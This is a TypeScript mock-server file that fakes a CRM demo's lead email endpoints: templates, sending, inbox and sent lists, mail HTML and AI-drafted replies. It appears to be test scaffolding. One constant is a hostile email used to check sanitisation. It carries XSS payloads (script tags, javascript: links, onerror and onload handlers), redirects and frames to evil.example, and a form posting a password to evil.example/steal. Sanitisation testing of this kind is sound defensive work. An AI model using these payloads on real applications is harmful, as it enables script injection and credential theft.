/**
 * A lead's e-mail correspondence in the demo tenant: the compose payload with two sending accounts
 * and categorised templates, one template, sending (JSON or multipart with attachments, recorded;
 * a reply names the mail it answers), the writing help's suggestions and a server-written draft,
 * and each lead's mailbox: received and sent mails (a poor copy whose mailbox original is a table,
 * a hostile mail, a flattened invoice), the full HTML of one mail, and every mail sent since.
 *
 * The fake writer answers a good draft, or, when the instruction asks for it, an empty draft
 * ("empty") or one cut mid-sentence ("cut").
 */
import { http, type RequestHandler } from 'msw';
import { db } from '../db';
import { API, type Fields, fail, ok, validationError } from '../http_util';
import { type FakeLead, userAndLead } from './leads';
import { HOSTILE_RAN_ATTRIBUTE } from './hostile';
import { canEdit } from './rights';

/** One attachment as the server received it. */
export interface ReceivedAttachment {
  field: string;
  name: string;
  type: string;
  size: number;
}

/** One `email/send` request as the server received it. */
export interface SentLeadMail {
  leadId: number;
  userId: number;
  /** Whether it came as multipart form data. */
  multipart: boolean;
  fields: Fields;
  attachments: ReceivedAttachment[];
}

/** One mail of a lead's mailbox, as `email/list` lists it. */
export type FakeMailRow = Record<string, unknown>;

/** One `email/html` request as the server received it. */
export interface HtmlRequest {
  leadId: number;
  mailId: string;
  source: string;
  imap: boolean;
}

/** What the lead mail handlers were sent, reset with the tenant. */
export const leadMailState = {
  sent: [] as SentLeadMail[],
  aiRequests: [] as Fields[],
  htmlRequests: [] as HtmlRequest[],
  /** The mails sent to each lead since the reset, newest last. */
  sentRows: new Map<number, FakeMailRow[]>(),
};

/** A received newsletter every lead's inbox starts with, when set (benchmarks). */
let newsletter: string | undefined;

/**
 * Puts a received mail first in every lead's inbox whose body must be fetched from the mailbox:
 * `html` as its original; undefined takes it away. `db.reset()` takes it away too.
 */
export function setLeadMailNewsletter(html: string | undefined): void {
  newsletter = html;
}

db.onReset(() => {
  newsletter = undefined;
  leadMailState.sent = [];
  leadMailState.aiRequests = [];
  leadMailState.htmlRequests = [];
  leadMailState.sentRows = new Map();
});

/** The tenant's two sending accounts; each belongs to one staff member. */
const SMTP_ACCOUNTS = [
  {
    id: 1,
    company_name: 'Zarnel Sales',
    smtp_email: 'sales@zarnel.example',
    label: 'Sales desk',
    ownerId: 1,
  },
  { id: 2, company_name: 'Ravi Kumar', smtp_email: 'ravi@zarnel.example', label: '', ownerId: 2 },
];

const CATEGORIES = [
  { id: 1, name: 'Introductions' },
  { id: 2, name: 'Follow-ups' },
];

const TEMPLATES = [
  {
    id: 11,
    category: 1,
    name: 'First contact',
    subject: 'Hello from Zarnel, ${Leads.Name}',
    message:
      '<p>Dear {lead_name},</p><p>Thank you for your interest. We would be glad to show ${Leads.Company} a short demo.</p><p>Regards,<br>{staff_firstname}</p>',
  },
  {
    id: 12,
    category: 1,
    name: 'School programme',
    subject: 'Our programme for {lead_company}',
    message: '<p>Dear ${Leads.Position},</p><p>Here is an outline of the programme for ${Leads.Company}.</p>',
  },
  {
    id: 21,
    category: 2,
    name: 'Gentle reminder',
    subject: 'Following up',
    message: '<p>Hi {lead_name},</p><p>Just checking in on my last mail.</p>',
  },
];

const SUGGESTED_PROMPTS = [
  { id: 'intro', label: 'Introduce our services', text: 'Write a short introduction of our services.' },
  { id: 'meeting', label: 'Ask for a meeting', preview: 'Ask politely for a 20-minute call this week.' },
  { id: 'thanks', label: 'Thank them for their time' },
];

const SCHEDULE_PATTERN = /^\d{4}-\d{2}-\d{2} \d{2}:\d{2}:\d{2}$/;

const two = (n: number) => String(n).padStart(2, '0');

/** "yyyy-MM-dd HH:mm:ss", `days` from today at `hour`:`minute` (now when no hour is given). */
function mailTime(days = 0, hour?: number, minute = 0): string {
  const now = new Date();
  const d = new Date(
    now.getFullYear(),
    now.getMonth(),
    now.getDate() + days,
    hour ?? now.getHours(),
    hour === undefined ? now.getMinutes() : minute,
    hour === undefined ? now.getSeconds() : 0,
  );
  return `${d.getFullYear()}-${two(d.getMonth() + 1)}-${two(d.getDate())} ${two(d.getHours())}:${two(d.getMinutes())}:${two(d.getSeconds())}`;
}

/** The path of an image the fake server serves; mails name it root-relative, as the CRM does. */
const LOGO = '/uploads/company/demo_logo.svg';

/** A mail that tries everything a mail must not do; the app shows its text and nothing else. */
export const HOSTILE_MAIL_HTML =
  '<html><head><meta http-equiv="refresh" content="0;url=https://evil.example/">' +
  '<base href="https://evil.example/"><style>.note { color: #5f6368; }</style></head><body>' +
  '<p class="note">Please verify your account details below.</p>' +
  '<p><a id="verify" href="javascript:parent.document.title=1">Verify now</a></p>' +
  '<p><a id="form-link" href="data:text/html,<script>parent.document.title=1</script>">Open the form</a></p>' +
  '<p><a id="local-link" href="http://localhost:3000/admin">Local admin</a></p>' +
  '<p><a id="call-link" href="tel:+15550100">Call us</a></p>' +
  "<script>parent.document.title = 'pwned';</script>" +
  "<script >parent.document.title = 'pwned';</script >" +
  "<img/src=x/onerror=parent.document.title='pwned'>" +
  `<img src="x" onerror="document.documentElement.setAttribute('${HOSTILE_RAN_ATTRIBUTE}','img')">` +
  '<svg onload="parent.document.title=1"><circle r="4"/></svg>' +
  '<form action="https://evil.example/steal"><input name="password"><button>Log in</button></form>' +
  '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/x.swf"></object>' +
  '</body></html>';

/** The mailbox original of the poor received mail: a laid-out table with the company logo. */
function quoteRequestHtml(lead: FakeLead): string {
  return (
    '<table role="presentation" width="100%" style="border-collapse:collapse"><tr>' +
    `<td style="padding:12px"><img src="${LOGO}" alt="Logo" width="48" height="48"></td>` +
    `<td style="padding:12px"><p>Hello,</p><p>Please send the quote for ${lead.company} with the GST details.</p>` +
    '<p>Our requirements are on <a id="site-link" href="https://www.zarnel.example/requirements">our site</a>.</p>' +
    `<p>Thanks,<br>${lead.name}</p></td></tr></table>`
  );
}

interface Mailbox {
  inbox: FakeMailRow[];
  sent: FakeMailRow[];
  /** The mailbox originals (`imap=1`) of received mails, by id. */
  originals: Map<string, { html: string; attachments: FakeMailRow[] }>;
}

/** The mails of one lead; the same lead always has the same mails (their dates follow today). */
function mailboxOf(lead: FakeLead): Mailbox {
  const id = (n: number) => String(lead.id * 100 + n);
  const domain = lead.email.split('@')[1] ?? 'example.in';
  const poor = id(1);
  const inbox: FakeMailRow[] = [
    {
      id: poor,
      subject: `Quote for ${lead.company}`,
      from_email: lead.email,
      fromname: lead.name,
      to: 'sales@zarnel.example',
      cc: `accounts@${domain}; ${lead.email}; ravi@zarnel.example`,
      message: `Hello,\nPlease send the quote for ${lead.company} with the GST details.\nThanks,\n${lead.name}`,
      dateadded: mailTime(-1, 10, 15),
      opened: 0,
    },
    {
      id: id(2),
      subject: 'Account verification',
      from_email: lead.email,
      fromname: lead.name,
      to: 'sales@zarnel.example',
      message: HOSTILE_MAIL_HTML,
      dateadded: mailTime(-3, 9, 40),
      mail_source: 'inbox',
      opened: '1',
    },
    {
      id: id(3),
      subject: 'Invoice INV-2041',
      from_email: 'billing@vendor.example',
      fromname: 'Vendor Billing',
      to: lead.email,
      message:
        `Hello ${lead.name}, Please find attached your invoice for your records. Invoice #INV-2041 ` +
        'Order ID ORD-77 Date 12-03-2025 Status Unpaid GSTIN 29ABCDE1234F1Z5 Tax is charged as applicable. ' +
        'Total ₹ 4,500.00',
      from_db: '1',
      opened: 0,
    },
  ];
  const sent: FakeMailRow[] = [
    {
      id: id(51),
      subject: `Our proposal for ${lead.company}`,
      from_email: 'sales@zarnel.example',
      fromname: 'Zarnel Sales',
      to: lead.email,
      message:
        `<p>Dear ${lead.name},</p><p>Please find our proposal attached.</p>` +
        '<table width="900" style="border-collapse:collapse"><tr><th align="left">Module</th><th>Users</th>' +
        '<th>Price per year</th></tr><tr><td>Attendance and field visits</td><td>40</td><td>₹ 1,20,000</td></tr></table>',
      dateadded: mailTime(-2, 16, 5),
      mail_source: 'log',
      opened: '1',
      attachments: [{ file_name: 'proposal.pdf', file_type: 'application/pdf', url: LOGO }],
    },
    {
      id: id(52),
      subject: 'Thank you for your time',
      from_email: 'ravi@zarnel.example',
      send_by: 'Ravi Kumar',
      to: lead.email,
      message:
        '<p>Thank you for meeting us today. I will send the details tomorrow.</p>' +
        `<div class="gmail_quote">On Tue, Mar 4, 2025 at 10:00 AM ${lead.name} wrote:<blockquote>` +
        '<p>Can we meet this week?</p></blockquote></div>',
      dateadded: mailTime(-10, 12, 30),
      opened: 0,
    },
  ];
  const originals = new Map([
    [
      poor,
      {
        html: quoteRequestHtml(lead),
        attachments: [{ file_name: 'requirements.pdf', file_type: 'application/pdf', url: LOGO }],
      },
    ],
  ]);
  if (newsletter !== undefined) {
    const news = id(9);
    inbox.unshift({
      id: news,
      subject: 'Monthly newsletter',
      from_email: 'news@vendor.example',
      fromname: 'Vendor News',
      to: lead.email,
      message: 'Our monthly newsletter: what changed this month.',
      dateadded: mailTime(0, 8, 0),
      opened: 0,
    });
    originals.set(news, { html: newsletter, attachments: [] });
  }
  const since = [...(leadMailState.sentRows.get(lead.id) ?? [])].reverse();
  return { inbox, sent: [...since, ...sent], originals };
}

/** A mail the lead was sent through `email/send`, as its sent folder lists it. */
function sentRow(lead: FakeLead, fields: Fields, count: number): FakeMailRow {
  const account = SMTP_ACCOUNTS.find((a) => String(a.id) === fields.smtp_setting_id) ?? SMTP_ACCOUNTS[0];
  return {
    id: String(lead.id * 100 + 60 + count),
    subject: fields.subject ?? '',
    message: fields.message ?? '',
    from_email: account?.smtp_email ?? '',
    fromname: account?.company_name ?? '',
    to: lead.email,
    cc: fields.cc ?? '',
    dateadded: fields.scheduled_send_date ?? mailTime(),
    mail_source: 'log',
    opened: 0,
  };
}

const REPLY_TYPES = ['reply', 'reply_all', 'forward'];
const REPLY_SOURCES = ['inbox', 'log', 'auto'];

/** The mail of the lead's mailbox that `source` names ("inbox", "log" or "sent", or "auto" for either). */
function findMail(
  lead: FakeLead,
  mailId: string,
  source: string,
): { row: FakeMailRow; received: boolean } | undefined {
  const box = mailboxOf(lead);
  const received =
    source === 'inbox' || source === 'auto' ? box.inbox.find((r) => r.id === mailId) : undefined;
  if (received) return { row: received, received: true };
  const sent =
    source === 'log' || source === 'sent' || source === 'auto'
      ? box.sent.find((r) => r.id === mailId)
      : undefined;
  return sent ? { row: sent, received: false } : undefined;
}

/** The text fields and file parts of a JSON or multipart body. */
async function readMail(
  request: Request,
): Promise<{ multipart: boolean; fields: Fields; files: ReceivedAttachment[] }> {
  const type = request.headers.get('content-type') ?? '';
  const fields: Fields = {};
  const files: ReceivedAttachment[] = [];
  try {
    if (type.includes('multipart/form-data')) {
      const form = await request.formData();
      form.forEach((value, key) => {
        if (typeof value === 'string') fields[key] = value;
        else files.push({ field: key, name: value.name, type: value.type, size: value.size });
      });
      return { multipart: true, fields, files };
    }
    if (type.includes('application/json')) {
      const body: unknown = await request.json();
      if (body && typeof body === 'object' && !Array.isArray(body)) {
        for (const [key, value] of Object.entries(body)) if (typeof value === 'string') fields[key] = value;
      }
    }
  } catch {
    // An unreadable body has no fields; the checks below answer it.
  }
  return { multipart: false, fields, files };
}

function sendErrors(lead: FakeLead, fields: Fields): Record<string, string> {
  const errors: Record<string, string> = {};
  if (!(fields.subject ?? '').trim()) errors.subject = 'The subject field is required.';
  if (!(fields.message ?? '').trim()) errors.message = 'The message field is required.';
  const mode = fields.email_send_mode ?? '';
  if (mode !== 'now' && mode !== 'later') errors.email_send_mode = 'The send mode must be now or later.';
  if (mode === 'later' && !SCHEDULE_PATTERN.test(fields.scheduled_send_date ?? '')) {
    errors.scheduled_send_date = 'The scheduled send date must look like yyyy-MM-dd HH:mm:ss.';
  }
  const account = fields.smtp_setting_id;
  if (account !== undefined && !SMTP_ACCOUNTS.some((a) => String(a.id) === account)) {
    errors.smtp_setting_id = 'The selected mail account does not exist.';
  }
  const reply = fields.reply_mail_id;
  if (reply !== undefined) {
    const source = fields.reply_mail_source ?? '';
    if (!REPLY_TYPES.includes(fields.reply_mail_type ?? '')) {
      errors.reply_mail_type = 'The reply type must be reply, reply_all or forward.';
    }
    if (!REPLY_SOURCES.includes(source))
      errors.reply_mail_source = 'The reply source must be inbox, log or auto.';
    else if (!findMail(lead, reply.trim(), source))
      errors.reply_mail_id = 'The mail to reply to does not exist.';
  }
  return errors;
}

function aiDraft(lead: FakeLead, fields: Fields): { subject: string; body: string } {
  const prompt = (fields.custom_prompt ?? '').toLowerCase();
  if (prompt.includes('empty')) return { subject: '', body: '' };
  if (prompt.includes('cut'))
    return { subject: 'A quick note', body: '<p>Dear Sir,</p><p>We would love to show you our</p>' };
  const improving = (fields.current_body ?? '').trim() !== '';
  return {
    subject: improving ? (fields.current_subject ?? '').trim() : `A short demo for ${lead.company}`,
    body:
      `<p>Dear ${lead.name},</p>` +
      `<p>Thank you for your time. We would be glad to show ${lead.company} how our platform saves hours every week.</p>` +
      '<p>Would a twenty-minute call this Thursday suit you?</p>',
  };
}

export const leadMailHandlers: RequestHandler[] = [
  http.get(`*${API}leads/id/:id/email/compose`, ({ request, params }) => {
    const found = userAndLead(request, params.id);
    if (found instanceof Response) return found;
    return ok({
      smtp_settings: SMTP_ACCOUNTS.map(({ ownerId, ...account }) => ({
        ...account,
        is_mine: ownerId === found.user.id ? '1' : '0',
      })),
      categories: CATEGORIES,
      templates: TEMPLATES.map(({ id, name, subject }) => ({ id, name, subject })),
      selected_smtp: 1,
    });
  }),

  http.get(`*${API}leads/id/:id/email/templates`, ({ request, params }) => {
    const found = userAndLead(request, params.id);
    if (found instanceof Response) return found;
    const category = new URL(request.url).searchParams.get('category');
    const rows = TEMPLATES.filter((t) => !category || String(t.category) === category);
    return ok({ templates: rows.map(({ id, name, subject }) => ({ id, name, subject })) });
  }),

  http.get(`*${API}leads/id/:id/email/template`, ({ request, params }) => {
    const found = userAndLead(request, params.id);
    if (found instanceof Response) return found;
    const wanted = new URL(request.url).searchParams.get('template_id') ?? '';
    const template = TEMPLATES.find((t) => String(t.id) === wanted);
    if (!template) return fail(404, 'Template not found');
    return ok({ id: template.id, name: template.name, subject: template.subject, message: template.message });
  }),

  http.post(`*${API}leads/id/:id/email/send`, async ({ request, params }) => {
    const found = userAndLead(request, params.id);
    if (found instanceof Response) return found;
    if (!canEdit(found.user, 'leads')) return fail(403, 'You do not have permission to email leads');
    if (!found.lead.email) return validationError({ email: 'The lead has no email address.' });
    const { multipart, fields, files } = await readMail(request);
    const errors = sendErrors(found.lead, fields);
    if (Object.keys(errors).length > 0) return validationError(errors);
    leadMailState.sent.push({
      leadId: found.lead.id,
      userId: found.user.id,
      multipart,
      fields,
      attachments: files,
    });
    const rows = leadMailState.sentRows.get(found.lead.id) ?? [];
    rows.push(sentRow(found.lead, fields, leadMailState.sent.length));
    leadMailState.sentRows.set(found.lead.id, rows);
    const later = fields.email_send_mode === 'later';
    return ok(
      { id: leadMailState.sent.length },
      later ? 'Email scheduled successfully' : 'Email sent successfully',
    );
  }),

  http.get(`*${API}leads/id/:id/email/list`, ({ request, params }) => {
    const found = userAndLead(request, params.id);
    if (found instanceof Response) return found;
    const type = new URL(request.url).searchParams.get('type') ?? '';
    if (type !== 'inbox' && type !== 'sent')
      return validationError({ type: 'The type must be inbox or sent.' });
    const box = mailboxOf(found.lead);
    return ok({ emails: type === 'inbox' ? box.inbox : box.sent });
  }),

  http.get(`*${API}leads/id/:id/email/html`, ({ request, params }) => {
    const found = userAndLead(request, params.id);
    if (found instanceof Response) return found;
    const query = new URL(request.url).searchParams;
    const mailId = query.get('mail_id') ?? '';
    const source = query.get('source') ?? '';
    const imap = query.get('imap') === '1';
    leadMailState.htmlRequests.push({ leadId: found.lead.id, mailId, source, imap });
    if (!REPLY_SOURCES.includes(source) && source !== 'sent') {
      return validationError({ source: 'The source must be inbox, sent, log or auto.' });
    }
    const mail = findMail(found.lead, mailId, source);
    if (!mail) return fail(404, 'Mail not found');
    const original = imap && mail.received ? mailboxOf(found.lead).originals.get(mailId) : undefined;
    if (original) return ok({ html: original.html, html_source: 'imap', attachments: original.attachments });
    return ok({
      html: mail.row.message,
      html_source: mail.received ? 'db' : 'sent',
      attachments: Array.isArray(mail.row.attachments) ? mail.row.attachments : [],
    });
  }),

  http.get(`*${API}leads/id/:id/email/ai_context`, ({ request, params }) => {
    const found = userAndLead(request, params.id);
    if (found instanceof Response) return found;
    return ok({ suggested_prompts: SUGGESTED_PROMPTS });
  }),

  http.post(`*${API}leads/id/:id/email/ai_reply`, async ({ request, params }) => {
    const found = userAndLead(request, params.id);
    if (found instanceof Response) return found;
    const { fields } = await readMail(request);
    leadMailState.aiRequests.push(fields);
    const type = fields.response_type ?? '';
    if (!['compose', 'reply', 'forward'].includes(type)) {
      return validationError({ response_type: 'The response type must be compose, reply or forward.' });
    }
    return ok(aiDraft(found.lead, fields));
  }),
];
